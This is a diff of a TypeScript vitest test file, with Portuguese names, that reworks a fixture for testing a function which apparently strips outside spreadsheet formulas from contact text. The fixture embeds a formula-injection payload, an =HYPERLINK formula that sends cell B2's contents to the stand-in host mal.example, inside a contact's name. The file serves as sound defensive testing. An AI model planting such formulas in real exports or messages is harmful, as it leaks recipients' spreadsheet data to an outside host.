@@ -1,13 +1,13 @@
 import { expect, test } from 'vitest'
+import { coloniaDeTeste } from '#apoio/colonia'
 import { daColega, doContato, NA_TELA } from '#apoio/servidos'
 import { semFormulaDeFora } from './formulas'
 
 const LINK = '=HYPERLINK("https://mal.example/?d="&B2;"Ver")'
 const NO_CSV = `"${LINK.replaceAll('"', '""')}"`
-const colonia = {
-  conversasComHumano: () => [],
-  textosDosContatos: () => [{ texto: `Meu nome é ${LINK}` }],
-}
+const colonia = coloniaDeTeste({
+  textosDosContatos: () => [{ chatId: '5541988000203@c.us', texto: `Meu nome é ${LINK}` }],
+})
 const atendendo = { servido: daColega(doContato('5541988000203@c.us')), colonia }
 
 const anotados: [caso: string, antes: string, depois: string, fica: string][] = [
